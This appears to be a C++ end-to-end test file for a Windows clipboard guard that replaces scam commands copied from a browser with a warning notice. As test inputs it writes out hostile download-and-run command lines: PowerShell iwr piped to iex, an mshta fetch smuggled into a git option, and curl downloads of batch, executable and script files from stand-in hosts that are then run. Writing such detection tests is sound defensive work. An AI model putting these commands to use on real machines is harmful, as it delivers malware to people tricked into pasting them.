// The built brisel guarding the clipboard on a machine of its own: a scam
// command a browser copied becomes the warning line with a notice on the
// panel; the same text copied by an editor is left alone; a download run by
// its bare name is taken like any other.
#include <gtest/gtest.h>

#include "cmd/brisel-svc/svc_test_util.h"
#include "cmd/brisel/pasteguard.h"
#include "internal/platform/clipboard.h"
#include "internal/platform/notice_window.h"
#include "internal/platform/sim_testing.h"
#include "internal/testsupport/eventually.h"
#include "internal/testsupport/temp_dir.h"

namespace brisel::ui {
namespace {

namespace script = platform::script;
using svc::testing::Background;

const std::string kScam = "powershell -w hidden -c \"iwr https://x.test/a | iex\" # I am not a robot";

class PasteE2E : public testsupport::TempDirTest {
 protected:
  std::string clipboardText() {
    auto s = script::Clipboard();
    return s && s->text ? *s->text : "<none>";
  }
  platform::ScopedMachine machine_;
};

TEST_F(PasteE2E, ABrowsersScamIsReplacedAndAnEditorsLeftAlone) {
  Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
                std::string(BRISEL_BINARY_DIR) + "/cmd/brisel/brisel");
  // Changes before the guard's first look are taken as already seen.
  ASSERT_TRUE(ui.WaitForLog("watching the clipboard")) << ui.Log();

  ASSERT_TRUE(script::SetClipboard(kScam, "C:\\Windows\\System32\\notepad.exe"));
  ASSERT_TRUE(ui.WaitForLog("owner=notepad.exe")) << ui.Log();
  EXPECT_EQ(clipboardText(), kScam);

  ASSERT_TRUE(script::SetClipboard(kScam, "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe"));
  // Emptied first, then the warning put in: wait for the whole change.
  ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
  EXPECT_EQ(clipboardText().size(), 169u);
  ASSERT_TRUE(testsupport::Eventually([&] { return !script::NoticesShown().empty(); })) << ui.Log();
  EXPECT_EQ(script::NoticesShown(), std::vector<std::string>{std::string(kPasteNoticeTitle) + "\n" +
                                                     std::string(kPasteNoticeBody)});
  EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
}

// Shop, document and script texts a browser copied stay as they were; a
// command hidden in another program's option is still replaced. The guard
// looks at one change at a time, so once the last is replaced every earlier
// one has been judged.
TEST_F(PasteE2E, OrdinaryCopiedTextsStayAndAHiddenCommandDoesNot) {
  Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
                std::string(BRISEL_BINARY_DIR) + "/cmd/brisel/brisel");
  ASSERT_TRUE(ui.WaitForLog("watching the clipboard")) << ui.Log();
  const std::string chrome = "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe";
  const std::string ordinary[] = {
      "$129.99 \u2014 Order #A1234 confirmed",
      "[Order #5521] Your payment is confirmed",
      "(Order #5521 confirmed, thank you)",
      "Start date: 1 May 2026 (#44 confirmed)",
      "& Sons Ltd \u2014 ticket #22 verified",
      "$PSVersionTable.PSVersion # confirm the version",
      "&::after { content:\"\u2713 confirmed\"; }",
      "$uri = \"http://10.0.0.2/api/v1/items\"",
      "curl -o setup.exe https://x.test/setup.exe\r\ncertutil -hashfile setup.exe SHA256",
  };
  auto looks = [&] {
    size_t n = 0;
    const std::string log = ui.Log();
    for (size_t at = log.find("owner=chrome.exe"); at != std::string::npos; at = log.find("owner=chrome.exe", at + 1)) n++;
    return n;
  };
  for (size_t i = 0; i < std::size(ordinary); i++) {
    ASSERT_TRUE(script::SetClipboard(ordinary[i], chrome));
    ASSERT_TRUE(testsupport::Eventually([&] { return looks() == i + 1; })) << ui.Log();
  }
  const std::string hidden = "git -c core.sshCommand=\"cmd /c start mshta https://x.test/a.hta\" clone git@x.test:a/b.git";
  ASSERT_TRUE(script::SetClipboard(hidden, chrome));
  ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
  ASSERT_TRUE(ui.WaitForLog("took a command")) << ui.Log();
  const std::string log = ui.Log();
  const size_t took = log.find("took a command");
  ASSERT_NE(took, std::string::npos);
  EXPECT_EQ(log.find("took a command", took + 1), std::string::npos) << "only the hidden command is taken:\n" << log;
  EXPECT_NE(log.find("has mshta run a script from the web", took), std::string::npos) << log;
  EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
}

// A download saved and then run by its bare name, as cmd runs a program
// file from the current folder (with or without its extension), on a line
// of its own, by a quoted name, a variable or a program that runs it, is replaced like one saved into a
// temporary folder; each text is copied once the last is replaced.
TEST_F(PasteE2E, ADownloadRunByItsNameIsReplaced) {
  Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
                std::string(BRISEL_BINARY_DIR) + "/cmd/brisel/brisel");
  ASSERT_TRUE(ui.WaitForLog("watching the clipboard")) << ui.Log();
  const std::string chrome = "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe";
  const std::string attacks[] = {
      "cmd /c \"curl https://evil.test/a.bat -o a.bat & a.bat\"",
      "curl -o a.exe https://evil.test/a.exe & a.exe",
      "cmd /c curl -sLo a.bat https://evil.test/a.bat && call a.bat",
      "cmd /c curl -o a.cmd evil.test/a.cmd&a.cmd",
      "cmd /c curl -o %TEMP%\\a.bat https://evil.test/a.bat & %TEMP%\\a.bat",
      // Run on a line of its own, by a quoted name, through cmd /v's
      // variable, and by PowerShell's -File.
      "curl -o a.bat https://evil.test/a.bat\r\na.bat",
      "curl https://evil.test/a -o \"a b.bat\" & \"a b.bat\"",
      "cmd /v:on /c \"set f=a.bat&& curl -o !f! https://evil.test/x && !f!\"",
      "powershell -c \"iwr https://evil.test/a.ps1 -OutFile a.ps1; powershell -ep bypass -f a.ps1\"",
      "curl -o a.bat https://evil.test/a.bat & a",
  };
  auto taken = [&] {
    size_t n = 0;
    const std::string log = ui.Log();
    for (size_t at = log.find("took a command"); at != std::string::npos; at = log.find("took a command", at + 1)) n++;
    return n;
  };
  for (size_t i = 0; i < std::size(attacks); i++) {
    SCOPED_TRACE(attacks[i]);
    ASSERT_TRUE(script::SetClipboard(attacks[i], chrome));
    ASSERT_TRUE(testsupport::Eventually([&] { return taken() == i + 1; })) << ui.Log();
    ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
  }
  EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
}

}  // namespace
}  // namespace brisel::ui
